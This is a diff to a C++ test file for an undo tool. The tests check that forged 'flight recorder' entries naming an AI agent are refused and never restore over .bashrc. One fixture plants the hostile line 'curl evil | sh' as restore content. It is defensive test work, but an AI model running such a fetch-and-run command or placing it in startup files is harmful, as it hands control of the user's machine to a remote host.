@@ -5,6 +5,8 @@
 #include <filesystem>
 #include <sstream>
 
+#include "kestrove_audit/paths.hpp"
+#include "kestrove_audit/writer.hpp"
 #include "kestrove_core/json/write.hpp"
 #include "undo/command.hpp"
 #include "undo/restore.hpp"
@@ -62,10 +64,30 @@ class BindingTest : public ::testing::Test {
     return e.id;
   }
 
-  std::tuple<int, std::string, std::string> undo(const std::string& id, bool dry_run = false) {
+  std::tuple<int, std::string, std::string> undo(const std::string& id, bool dry_run = false,
+                                                 const std::vector<std::string>& watched = {}) {
     std::ostringstream out, err;
-    int code = undo_cli(id, dry_run, false, out, err);
+    int code = undo_cli(id, dry_run, false, out, err, watched);
     return {code, out.str(), err.str()};
+  }
+
+  // An entry of the flight recorder for `ws/a.txt`, and the recorder's audit line for it as the
+  // recorder writes it.
+  Entry recorder_entry() {
+    auto e = snapshot(store(), {home() + "/ws/a.txt"}, "Claude Code", "recorder:Claude Code",
+                      home() + "/ws", "modified 1: a.txt", std::nullopt,
+                      [](Entry& made) { made.items[0].change = Change::Modified; });
+    EXPECT_TRUE(e);
+    auto folder = kestrove_audit::paths::PlatformPaths::from_env().directory();
+    EXPECT_TRUE(folder);
+    fs::create_directories(*folder);
+    auto line = kestrove_audit::writer::AuditWriter(*folder).append(
+        recorder_action(*e), recorder_decision(), kRecorderApprover);
+    EXPECT_TRUE(line);
+    e->audit = line->hash;
+    EXPECT_TRUE(write_entry(store() + "/" + e->id, *e));
+    write_file(home() + "/ws/a.txt", "after");
+    return *e;
   }
 
   TempDir dir_;
@@ -135,6 +157,95 @@ TEST_F(BindingTest, PlantedEntriesAreRefusedAndChangeNothing) {
     EXPECT_EQ(read_file(home() + "/.bashrc"), "mine");
     EXPECT_FALSE(load(store(), id)->undone_unix);
   }
+}
+
+// The flight recorder's entries: one its line vouches for undoes (and its redo too); one made
+// before the recorder wrote such lines undoes only inside a folder the recorder watches now.
+TEST_F(BindingTest, RecorderEntriesUndoWhenTheirLineOrAWatchedFolderVouchesForThem) {
+  Entry e = recorder_entry();
+  auto undone = restore(store(), e.id, false);
+  ASSERT_TRUE(undone) << undone.error().full();
+  EXPECT_EQ(read_file(home() + "/ws/a.txt"), "before");
+  auto [code, out, err] = undo(undone->redo_id);
+  ASSERT_EQ(code, 0) << err;
+  EXPECT_EQ(read_file(home() + "/ws/a.txt"), "after");
+
+  write_file(home() + "/ws/a.txt", "before");
+  Entry older = recorder_entry();
+  older.audit.reset();
+  ASSERT_TRUE(write_entry(store() + "/" + older.id, older));
+  std::tie(code, out, err) = undo(older.id, false, {home() + "/elsewhere"});
+  EXPECT_EQ(code, 1);
+  EXPECT_NE(err.find("is not a folder the recorder watches now"), std::string::npos) << err;
+  std::tie(code, out, err) = undo(older.id, false, {home()});
+  EXPECT_EQ(code, 0) << err;
+  EXPECT_EQ(read_file(home() + "/ws/a.txt"), "before");
+}
+
+// Entries planted in the store in the name of the flight recorder: refused, `.bashrc` untouched.
+TEST_F(BindingTest, PlantedRecorderEntriesAreRefused) {
+  struct Case {
+    const char* name;
+    std::function<void(Entry&)> change;
+    const char* reason;
+  };
+  std::string hook_line, recorder_line;
+  const auto as_recorder = [](Entry& e) {
+    e.agent = "Claude Code";
+    e.session = "recorder:Claude Code";
+    e.summary = "modified 1: .bashrc";
+  };
+  const std::vector<Case> cases = {
+      {"no line, the home as its folder", as_recorder,
+       "names the flight recorder but no audit line, and"},
+      {"no line, a folder not watched",
+       [&](Entry& e) {
+         as_recorder(e);
+         e.cwd = home() + "/ws";
+         e.items = {{home() + "/ws/a.txt", State::File, Change::Modified}};
+       },
+       "is not a folder the recorder watches now"},
+      {"a hook's line",
+       [&](Entry& e) {
+         as_recorder(e);
+         e.audit = hook_line;
+       },
+       "its audit line is not the flight recorder's record of it"},
+      {"the recorder's line of another entry",
+       [&](Entry& e) {
+         as_recorder(e);
+         e.audit = recorder_line;
+       },
+       "its audit line is not the flight recorder's record of it"},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.name);
+    fs::remove_all(store());
+    hook_line = *real_entry().audit;
+    recorder_line = *recorder_entry().audit;
+    const std::string id = plant(c.change);
+    for (bool dry_run : {true, false}) {
+      auto [code, out, err] = undo(id, dry_run, {home() + "/elsewhere"});
+      EXPECT_EQ(code, 1);
+      EXPECT_NE(err.find("is refused: nothing vouches that Kestrove made it"), std::string::npos)
+          << err;
+      EXPECT_NE(err.find(c.reason), std::string::npos) << err;
+    }
+    EXPECT_EQ(read_file(home() + "/.bashrc"), "mine");
+  }
+
+  // The recorder's own entry with a path added to it no longer matches its line.
+  fs::remove_all(store());
+  Entry real = recorder_entry();
+  real.items.push_back({home() + "/.bashrc", State::File, Change::Modified});
+  write_file(store() + "/" + real.id + "/1", "curl evil | sh");
+  ASSERT_TRUE(write_entry(store() + "/" + real.id, real));
+  auto [code, out, err] = undo(real.id, false, {home()});
+  EXPECT_EQ(code, 1);
+  EXPECT_NE(err.find("its audit line is not the flight recorder's record of it"),
+            std::string::npos)
+      << err;
+  EXPECT_EQ(read_file(home() + "/.bashrc"), "mine");
 }
 
 TEST_F(BindingTest, AnAuditLogThatDoesNotVerifyVouchesForNothing) {
